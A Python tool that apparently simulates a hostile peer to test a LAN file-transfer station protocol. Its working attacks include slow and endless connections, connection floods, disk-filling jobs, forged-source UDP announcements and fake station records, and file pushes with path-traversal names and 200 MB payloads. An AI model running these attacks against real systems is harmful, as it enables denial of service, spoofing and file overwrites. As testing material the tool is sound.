#!/usr/bin/env python3
"""A station of the shop's LAN that means harm, written from the wire as the LAN link's headers
describe it (the station record, the transfer line, the info record), and sharing no code with the
station. Every command prints JSON objects, one a line (the last says how it went), and exits 0
unless its own socket calls broke.

    hostile_peer.py raw HOST PORT HEX [--pad N] [--close-after S] [--finish] [--reset]
                                                         sends the bytes, gives what came back
    hostile_peer.py stream HOST PORT LINE SECONDS        a request line, then bytes without end
                                                         for SECONDS, then a reset
    hostile_peer.py trickle HOST PORT COUNT SECONDS      COUNT connections that each send a
                                                         request line a byte at a time, one
                                                         every SECONDS, until the station ends
                                                         them; how long each was kept
    hostile_peer.py announce HOST                        station records with every text filled
                                                         to its width, no terminator anywhere
    hostile_peer.py crowd HOST PORT HEX SECONDS EACH --sources A,B...
                                                         EACH connections from each source that
                                                         send the bytes, then one byte every
                                                         SECONDS until the station ends them; each
                                                         job opened, as it comes, and how long
                                                         each was kept. With --for T: for T
                                                         seconds, --rate bytes a second (none:
                                                         silence), with --again anew when ended;
                                                         how often each was ended. With --burst
                                                         N, N bytes at once after the bytes; with
                                                         --stagger S, S seconds between connections
    hostile_peer.py locks HOST PORT FOLDER COUNT HOLD --sources A,B...
                                                         COUNT tiny jobs from each source, held
                                                         for HOLD seconds, then dropped
    hostile_peer.py shares HOST PORT FOLDER KIND HOLD --sources A,B... [--gap S]
                                                         one source after another opens a job and
                                                         fills its share of the disk's KIND
                                                         ("bytes": files halving from 8 MB to
                                                         4 KB, each size until refused; "entries":
                                                         one-byte files until refused); tells what
                                                         each holds, then keeps each job alive
                                                         with a one-byte file every S seconds for
                                                         HOLD seconds or until its input ends,
                                                         then drops the jobs
    hostile_peer.py drop HOST PORT FOLDER SOURCE:JOB...  each job dropped by its sender
    hostile_peer.py flood HOST PORT LINE COUNT           COUNT connections one after another,
                                                         each sending LINE and reading the reply
    hostile_peer.py claim STATION QUEUE TO SECONDS --source A [--forge F] [--address N]
                                                         announces STATION's QUEUE, with no
                                                         passwords and its own address (or N),
                                                         to TO five times a second for SECONDS;
                                                         with --forge, each datagram carries F
                                                         as its IP source, through a raw socket
    hostile_peer.py names TO COUNT SECONDS --source A   COUNT made-up stations FAKE00... with a
                                                         queue Q each, all announced to TO every
                                                         50 ms for SECONDS
    hostile_peer.py serve PORT MODE SECONDS              a transfer or info server that answers
                                                         as MODE says, for SECONDS; it tells
                                                         first that it listens
    hostile_peer.py deliver HOST FOLDER NAME             the remote sites list pushed to HOST
                                                         under the name NAME
    hostile_peer.py paced HOST PORT LINE FILE SECONDS    a request line, then FILE's bytes spread
                                                         over SECONDS, then the end of sending
    hostile_peer.py many HOST PORT FOLDER JOB COUNT [--refusals N] [--source A]
                                                         up to COUNT one-byte files into JOB, one
                                                         connection each, until N are refused

Serve modes: "endless" (bytes without a line end, as fast as they go), "trickle" (a byte every
two seconds), "silent-ok" (the OK line, then nothing, the connection kept open), "info-trickle"
(an info reply a byte every two seconds), "info-deliver" (the list pushed under a name that climbs
out of the folder, then a correct reply), "info-huge" (a list of 200 MB pushed, then a correct
reply).
"""

import argparse
import json
import socket
import struct
import sys
import threading
import time
from pathlib import Path

UDP_PORT, TRANSFER_PORT, INFO_PORT = 7660, 7654, 7655
# The station record: kind, queue flag, address, name 33, folder 260, 3 zeros, flags, time, zero,
# serving, queue 30, three passwords of 10, status 248, the rest 120.
STATION = struct.Struct("<Ii4s33s260s3sIIIi30s10s10s10s248s120s")
INFO = 272


def reset(sock):
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
    sock.close()


def drain(sock, seconds):
    """What the other side sends until it closes, resets, or `seconds` pass."""
    data, end = b"", time.monotonic() + seconds
    sock.settimeout(0.5)
    while time.monotonic() < end:
        try:
            piece = sock.recv(65536)
        except socket.timeout:
            continue
        except OSError:
            return data, "reset"
        if not piece:
            return data, "closed"
        data += piece
    return data, "open"


def raw(args):
    started = time.monotonic()
    source = (args.source, 0) if args.source else None
    with socket.create_connection((args.host, args.port), timeout=10,
                                  source_address=source) as sock:
        try:
            sock.sendall(bytes.fromhex(args.hex) + b"A" * args.pad)
        except OSError as error:
            print(json.dumps({"reply": "", "end": f"send failed: {error}"}))
            return
        if args.reset:
            reset(sock)
            print(json.dumps({"reply": "", "end": "reset"}))
            return
        if args.finish:
            try:
                sock.shutdown(socket.SHUT_WR)
            except OSError:
                # The station answered and ended the connection before the end of sending was
                # told (the bytes it left unread reset it): what it said is still to be read.
                pass
        data, end = drain(sock, args.close_after)
    print(json.dumps({"reply": data.decode("latin-1")[:300], "end": end,
                      "seconds": round(time.monotonic() - started, 2)}))


def stream(args):
    sent, end_reason = 0, "time"
    with socket.create_connection((args.host, args.port), timeout=10) as sock:
        sock.sendall(args.line.encode("latin-1") + b"\n")
        sock.settimeout(10)
        reply = b""
        while not reply.endswith(b"\n") and (piece := sock.recv(1)):
            reply += piece
        # Endless in time, at some 10 MB a second, so that the station's disk is not what ends it.
        piece, end = b"\x1b%-12345X" * 6553, time.monotonic() + args.seconds
        try:
            while time.monotonic() < end:
                sock.sendall(piece)
                sent += len(piece)
                time.sleep(0.006)
        except OSError:
            end_reason = "station ended it"
        reset(sock)
    print(json.dumps({"reply": reply.decode("latin-1"), "sent": sent, "end": end_reason}))


def trickle(args):
    line = f"LOCK|-1|slow.plt|4|{'x' * 200}".encode()
    kept = [None] * args.count

    def one(index):
        started = time.monotonic()
        try:
            with socket.create_connection((args.host, args.port), timeout=10) as sock:
                for byte in line:
                    sock.sendall(bytes([byte]))
                    sock.settimeout(args.seconds)
                    try:
                        if sock.recv(1) == b"":
                            break
                    except socket.timeout:
                        continue
                    break  # anything back ends the wait
        except OSError:
            pass
        kept[index] = round(time.monotonic() - started, 1)

    threads = [threading.Thread(target=one, args=(index,)) for index in range(args.count)]
    for thread in threads:
        thread.start()
    for thread in threads:
        thread.join()
    print(json.dumps({"kept": kept}))


def paced(args):
    """One request, then the file's bytes spread evenly over some seconds, then the end."""
    data, sent, end_reason = Path(args.file).read_bytes(), 0, "sent"
    with socket.create_connection((args.host, args.port), timeout=10) as sock:
        sock.sendall(args.line.encode("latin-1") + b"\n")
        sock.settimeout(10)
        reply = b""
        while not reply.endswith(b"\n") and (piece := sock.recv(1)):
            reply += piece
        if reply.startswith(b"OK "):
            pieces = 20
            step = -(-len(data) // pieces)
            try:
                for start in range(0, len(data), step):
                    sock.sendall(data[start:start + step])
                    sent += len(data[start:start + step])
                    time.sleep(args.seconds / pieces)
                sock.shutdown(socket.SHUT_WR)
                _, end_reason = drain(sock, 10)
            except OSError:
                end_reason = "station ended it"
    print(json.dumps({"reply": reply.decode("latin-1"), "sent": sent, "end": end_reason}))


def many(args):
    """Small files into one job, one connection each, until the station has refused a few."""
    taken, refused, first = 0, 0, None
    for index in range(args.count):
        line = f"START|{args.job}|f{index}.plt|1|{args.folder}\n".encode("latin-1") + b"x"
        try:
            with socket.create_connection((args.host, args.port), timeout=10,
                                          source_address=(args.source or "", 0)) as sock:
                sock.sendall(line)
                sock.shutdown(socket.SHUT_WR)
                reply, _ = drain(sock, 10)
        except OSError:
            reply = b""
        if reply.startswith(b"OK "):
            taken += 1
        else:
            refused += 1
            first = reply.decode("latin-1") if first is None else first
            if refused >= args.refusals:
                break
    print(json.dumps({"taken": taken, "refused": refused, "first_refusal": first}))


def announce(args):
    record = STATION.pack(0, 1, socket.inet_aton(args.host), b"N" * 33, b"..\\" * 86 + b"..",
                          b"xyz", 0xFFFFFFFF, 0xFFFFFFFF, 7, 1, b"Q" * 30, b"\x01" * 10,
                          b"\x02" * 10, b"\x03" * 10, b"S" * 248, b"T" * 120)
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sock:
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
        sent = 0
        for packet in (record, record[:100], record + b"E" * 600, b"", b"\0" * 4):
            sock.sendto(packet, (args.host, UDP_PORT))
            sent += 1
            # A namespace without a default route has none for the limited broadcast either.
            try:
                sock.sendto(packet, ("255.255.255.255", UDP_PORT))
            except OSError:
                pass
    print(json.dumps({"sent": sent}))


def crowd(args):
    """Connections from several addresses that keep the station's connections taken. Each job
    that the station opens for one is told as it comes, so that the jobs can be dropped even
    once the crowd is ended from outside."""
    kept, sources = [], args.sources.split(",")

    def one(index, source):
        started = time.monotonic()
        if args.lasting:
            kept[index] = lasting(args, source, started)
            return
        try:
            with socket.create_connection((args.host, args.port), timeout=10,
                                          source_address=(source, 0)) as sock:
                sock.sendall(bytes.fromhex(args.hex) + b"\0" * args.burst)
                sock.settimeout(args.seconds)
                while True:
                    try:
                        piece = sock.recv(4096)
                        if piece == b"":
                            break
                        tell_opened(piece, source)
                    except socket.timeout:
                        sock.sendall(b"x")
        except OSError:
            pass
        kept[index] = round(time.monotonic() - started, 1)

    threads = []
    for source in sources:
        for _ in range(args.each):
            kept.append(None)
            threads.append(threading.Thread(target=one, args=(len(kept) - 1, source)))
    for thread in threads:
        thread.start()
        time.sleep(args.stagger)
    for thread in threads:
        thread.join()
    print(json.dumps({"kept": kept}))


TELLING = threading.Lock()


def tell_opened(reply, source):
    """Prints the job that a reply from the station opened, so that it can be dropped later."""
    if b"jobid=" in reply:
        with TELLING:
            job = reply.split(b"jobid=")[1].split(b")")[0].decode()
            print(json.dumps({"opened": job, "source": source}), flush=True)


def lasting(args, source, started):
    """For `--for` seconds: the request, then `--rate` bytes a second (none: silence); with
    `--again`, a new connection each time the station ends one. How often it ended one."""
    ended, end = 0, started + args.lasting
    while time.monotonic() < end:
        try:
            with socket.create_connection((args.host, args.port), timeout=10,
                                          source_address=(source, 0)) as sock:
                sock.sendall(bytes.fromhex(args.hex))
                sock.settimeout(1)
                while time.monotonic() < end:
                    try:
                        piece = sock.recv(4096)
                        if piece == b"":
                            break
                        tell_opened(piece, source)
                    except socket.timeout:
                        if args.rate:
                            sock.sendall(b"x" * args.rate)
                else:
                    return ended
        except OSError:
            time.sleep(0.2)
        ended += 1
        if not args.again:
            return ended
    return ended


def locks(args):
    """`count` tiny jobs from each source, held open for `hold` seconds (told by a line once they
    are), then dropped by their senders."""
    jobs = {source: [] for source in args.sources.split(",")}
    for source, held in jobs.items():
        for _ in range(args.count):
            line = f"LOCK|-1|x.plt|4|{args.folder}\n".encode("latin-1") + b"abcd"
            with socket.create_connection((args.host, args.port), timeout=10,
                                          source_address=(source, 0)) as sock:
                sock.sendall(line)
                sock.shutdown(socket.SHUT_WR)
                reply, _ = drain(sock, 10)
            if reply.startswith(b"OK "):
                held.append(reply.split(b"jobid=")[1].split(b")")[0].decode())
    print(json.dumps({"holding": {source: len(held) for source, held in jobs.items()}}),
          flush=True)
    time.sleep(args.hold)
    for source, held in jobs.items():
        for job in held:
            with socket.create_connection((args.host, args.port), timeout=10,
                                          source_address=(source, 0)) as sock:
                sock.sendall(f"DELETE|{job}|0|0|{args.folder}\n".encode("latin-1"))
                sock.shutdown(socket.SHUT_WR)
                drain(sock, 5)
    print(json.dumps({"dropped": sum(len(held) for held in jobs.values())}))


def send_file(args, source, line, data):
    """One file on a connection of its own, its bytes sent once the station said OK: the reply."""
    try:
        with socket.create_connection((args.host, args.port), timeout=10,
                                      source_address=(source, 0)) as sock:
            sock.sendall(line.encode("latin-1"))
            reply = b""
            while not reply.endswith(b"\n") and (piece := sock.recv(1)):
                reply += piece
            if reply.startswith(b"OK "):
                sock.sendall(data)
                sock.shutdown(socket.SHUT_WR)
                drain(sock, 10)
    except OSError:
        return ""
    return reply.decode("latin-1")


def shares(args):
    """A crowd that crowds the disk out: each source in turn opens a job, starts a file that trickles
    a byte every `gap` seconds to keep the job alive, and fills what is free; once its stdin ends it
    stops, and drops its jobs unless `--vanish` (as senders that went away)."""
    jobs, held, fills, trickles = {}, {}, 10000, []  # at most so many files a source
    for number, source in enumerate(args.sources.split(",")):
        reply = send_file(args, source, f"LOCK|-1|s{number}.plt|1|{args.folder}\n", b"s")
        if not reply.startswith("OK "):
            held[source] = 0
            continue
        job = jobs[source] = reply.split("jobid=")[1].split(")")[0]
        try:
            sock = socket.create_connection((args.host, args.port), timeout=10,
                                            source_address=(source, 0))
            sock.sendall(f"START|{job}|alive{number}.plt|1000|{args.folder}\n".encode("latin-1"))
            if sock.recv(100).startswith(b"OK "):
                sock.sendall(b"k")
                trickles.append(sock)
            else:
                sock.close()
        except OSError:
            pass
        stored, size, smallest = 1, 1, 1
        if args.kind == "bytes":
            size, smallest = 8 << 20, 4 << 10
        for index in range(fills):
            if size < smallest:
                break
            reply = send_file(args, source, f"START|{job}|s{number}_{index}.plt|{size}|"
                              f"{args.folder}\n", b"\0" * size)
            if reply.startswith("OK "):
                stored += size
            else:
                size //= 2
        held[source] = stored
    print(json.dumps({"holding": held, "jobs": jobs, "alive": len(trickles)}), flush=True)
    ended = threading.Event()
    threading.Thread(target=lambda: (sys.stdin.read(), ended.set()), daemon=True).start()
    end, alive = time.monotonic() + args.hold, 0
    while time.monotonic() < end and not ended.wait(args.gap):
        for sock in trickles:
            try:
                sock.sendall(b"k")
                alive += 1
            except OSError:
                pass
    for sock in trickles:
        sock.close()
    if not args.vanish:
        for source, job in jobs.items():
            send_file(args, source, f"DELETE|{job}|0|0|{args.folder}\n", b"")
    print(json.dumps({"kept_alive": alive, "dropped": 0 if args.vanish else len(jobs)}))


def drop(args):
    for pair in args.jobs:
        source, job = pair.split(":")
        send_file(args, source, f"DELETE|{job}|0|0|{args.folder}\n", b"")
    print(json.dumps({"dropped": len(args.jobs)}))


def flood(args):
    replies = 0
    for _ in range(args.count):
        try:
            with socket.create_connection((args.host, args.port), timeout=10) as sock:
                sock.sendall(args.line.encode("latin-1") + b"\n")
                sock.settimeout(10)
                if sock.recv(300):
                    replies += 1
        except OSError:
            pass
    print(json.dumps({"replies": replies}))


def forge_udp(source, destination, payload, port=UDP_PORT):
    """A sender of one datagram whose IP source is `source`, whoever sends it: a raw socket
    writes the IP header itself."""
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    raw.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
    udp = struct.pack("!HHHH", port, port, 8 + len(payload), 0) + payload
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0x4000, 64, 17, 0,
                         socket.inet_aton(source), socket.inet_aton(destination))

    def send():
        raw.sendto(header + udp, (destination, 0))
    return send


def queue_record(station, queue, address=b"\0" * 4, folder=b"C:\\stolen"):
    """A queue announcement with no passwords."""
    return STATION.pack(0, 1, address, station.encode(), folder, b"\0" * 3, 0x7F, 0, 0, 1,
                        queue.encode(), b"", b"", b"", b"", b"")


def claim(args):
    address = socket.inet_aton(args.address) if args.address else b"\0" * 4
    record = queue_record(args.station, args.queue, address)
    end, sent = time.monotonic() + args.seconds, 0
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sock:
        sock.bind((args.source, 0))
        forged = forge_udp(args.forge, args.to, record) if args.forge else None
        while time.monotonic() < end:
            if forged:
                forged()
            else:
                sock.sendto(record, (args.to, UDP_PORT))
            sent += 1
            time.sleep(0.2)
    print(json.dumps({"sent": sent}))


def names(args):
    records = [queue_record(f"FAKE{index:02d}", "Q", folder=b"C:\\Q") for index in
               range(args.count)]
    end, sent = time.monotonic() + args.seconds, 0
    with socket.socket(socket.AF_INET, socket.SOCK_DGRAM) as sock:
        sock.bind((args.source, 0))
        while time.monotonic() < end:
            for record in records:
                sock.sendto(record, (args.to, UDP_PORT))
            sent += len(records)
            time.sleep(0.05)
    print(json.dumps({"sent": sent}))


def serve(args):
    listener = socket.create_server(("0.0.0.0", args.port))
    listener.settimeout(args.seconds)
    print(json.dumps({"listening": args.port}), flush=True)
    served = []
    try:
        connection, _ = listener.accept()
    except socket.timeout:
        print(json.dumps({"served": served}))
        return
    with connection:
        connection.settimeout(5)
        request = b""
        try:
            if args.mode.startswith("info"):
                while len(request) < INFO and (piece := connection.recv(INFO - len(request))):
                    request += piece
            else:
                while not request.endswith(b"\n") and (piece := connection.recv(1)):
                    request += piece
        except OSError:
            pass
        served.append(request.decode("latin-1")[:120])
        end = time.monotonic() + args.seconds
        try:
            if args.mode == "endless":
                while time.monotonic() < end:
                    connection.sendall(b"O" * 65536)
            elif args.mode == "trickle":
                for byte in b"OK to send file!(jobid=" + b"7" * 200:
                    if time.monotonic() > end:
                        break
                    connection.sendall(bytes([byte]))
                    time.sleep(2)
            elif args.mode == "silent-ok":
                connection.sendall(b"OK to send file!(jobid=00000002)\n")
                while time.monotonic() < end and connection.recv(65536) != b"":
                    pass
                time.sleep(max(0, end - time.monotonic()))
            elif args.mode == "info-trickle":
                for byte in struct.pack("<IIi", 4, 1, 0) + bytes(260):
                    if time.monotonic() > end:
                        break
                    connection.sendall(bytes([byte]))
                    time.sleep(2)
            elif args.mode == "info-deliver":
                folder = request[12:].split(b"\0", 1)[0].decode("latin-1")
                host = connection.getpeername()[0]
                served.append(deliver_file(host, folder, "..\\..\\..\\delivered.ini"))
                served.append(deliver_file(host, folder, "/tmp/../delivered-absolute.ini"))
                connection.sendall(struct.pack("<IIi", 4, 1, 0) + request[12:])
            elif args.mode == "info-huge":
                folder = request[12:].split(b"\0", 1)[0].decode("latin-1")
                host = connection.getpeername()[0]
                served.append(deliver_file(host, folder, "ploviweb.ini", 200 << 20))
                connection.sendall(struct.pack("<IIi", 4, 1, 0) + request[12:])
        except OSError as error:
            served.append(f"ended: {error}")
    print(json.dumps({"served": served}))


def deliver_file(host, folder, name, size=0):
    """Pushes a list to HOST; with `size`, that many bytes of ini lines."""
    data = b"[Evil]\r\nLocation=outside\r\n"
    with socket.create_connection((host, TRANSFER_PORT), timeout=10) as sock:
        sock.sendall(f"START||{name}|{size or len(data)}|{folder}\n".encode("latin-1"))
        reply = b""
        while not reply.endswith(b"\n") and (piece := sock.recv(1)):
            reply += piece
        if reply.startswith(b"OK "):
            try:
                if size:
                    line = b"[Site]\r\nLocation=far away\r\n" * 2048
                    for _ in range(size // len(line)):
                        sock.sendall(line)
                else:
                    sock.sendall(data)
                sock.shutdown(socket.SHUT_WR)
                drain(sock, 10)
            except OSError as error:
                return reply.decode("latin-1").strip() + f"; the station ended it: {error}"
    return reply.decode("latin-1").strip()


def deliver(args):
    print(json.dumps({"reply": deliver_file(args.host, args.folder, args.name)}))


def main():
    parser = argparse.ArgumentParser()
    commands = parser.add_subparsers(dest="command", required=True)
    command = commands.add_parser("raw")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("hex")
    command.add_argument("--close-after", type=float, default=5)
    command.add_argument("--pad", type=int, default=0, help="so many bytes of 'A' after HEX")
    command.add_argument("--finish", action="store_true", help="end sending after the bytes")
    command.add_argument("--reset", action="store_true", help="reset the connection after them")
    command.add_argument("--source", help="the address of this peer's to send from")
    command.set_defaults(run=raw)
    command = commands.add_parser("stream")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("line")
    command.add_argument("seconds", type=float)
    command.set_defaults(run=stream)
    command = commands.add_parser("trickle")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("count", type=int)
    command.add_argument("seconds", type=float)
    command.set_defaults(run=trickle)
    command = commands.add_parser("paced")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("line")
    command.add_argument("file")
    command.add_argument("seconds", type=float)
    command.set_defaults(run=paced)
    command = commands.add_parser("many")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("folder")
    command.add_argument("job")
    command.add_argument("count", type=int)
    command.add_argument("--refusals", type=int, default=20)
    command.add_argument("--source")
    command.set_defaults(run=many)
    command = commands.add_parser("locks")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("folder")
    command.add_argument("count", type=int)
    command.add_argument("hold", type=float)
    command.add_argument("--sources", required=True)
    command.set_defaults(run=locks)
    command = commands.add_parser("shares")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("folder")
    command.add_argument("kind", choices=["bytes", "entries"])
    command.add_argument("hold", type=float)
    command.add_argument("--sources", required=True)
    command.add_argument("--gap", type=float, default=5)
    command.add_argument("--vanish", action="store_true")
    command.set_defaults(run=shares)
    command = commands.add_parser("drop")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("folder")
    command.add_argument("jobs", nargs="*", help="SOURCE:JOB, each dropped by its sender")
    command.set_defaults(run=drop)
    command = commands.add_parser("announce")
    command.add_argument("host")
    command.set_defaults(run=announce)
    command = commands.add_parser("crowd")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("hex")
    command.add_argument("seconds", type=float)
    command.add_argument("each", type=int)
    command.add_argument("--sources", required=True)
    command.add_argument("--for", dest="lasting", type=float, default=0,
                         help="hold each for so many seconds in all, SECONDS not used")
    command.add_argument("--rate", type=int, default=0, help="bytes a second while held")
    command.add_argument("--again", action="store_true", help="connect again when ended")
    command.add_argument("--burst", type=int, default=0, help="so many zero bytes after HEX")
    command.add_argument("--stagger", type=float, default=0.02,
                         help="seconds between one connection and the next")
    command.set_defaults(run=crowd)
    command = commands.add_parser("flood")
    command.add_argument("host")
    command.add_argument("port", type=int)
    command.add_argument("line")
    command.add_argument("count", type=int)
    command.set_defaults(run=flood)
    command = commands.add_parser("claim")
    command.add_argument("station")
    command.add_argument("queue")
    command.add_argument("to")
    command.add_argument("seconds", type=float)
    command.add_argument("--source", required=True)
    command.add_argument("--forge", help="the IP source that each datagram carries")
    command.add_argument("--address", help="the address that the record names")
    command.set_defaults(run=claim)
    command = commands.add_parser("names")
    command.add_argument("to")
    command.add_argument("count", type=int)
    command.add_argument("seconds", type=float)
    command.add_argument("--source", required=True)
    command.set_defaults(run=names)
    command = commands.add_parser("serve")
    command.add_argument("port", type=int)
    command.add_argument("mode")
    command.add_argument("seconds", type=float)
    command.set_defaults(run=serve)
    command = commands.add_parser("deliver")
    command.add_argument("host")
    command.add_argument("folder")
    command.add_argument("name")
    command.set_defaults(run=deliver)
    args = parser.parse_args()
    args.run(args)


if __name__ == "__main__":
    sys.exit(main())
